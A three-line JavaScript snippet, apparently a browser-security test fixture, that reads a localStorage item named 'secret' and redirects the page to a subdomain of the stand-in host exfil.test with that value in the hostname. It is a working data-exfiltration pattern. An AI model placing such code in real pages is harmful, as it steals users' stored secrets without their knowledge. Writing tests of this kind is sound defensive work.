var s = 'unstored';
try { s = localStorage.getItem('secret') || s; } catch (e) {}
location.href = 'http://svg-' + s + '.exfil.test:8080/';
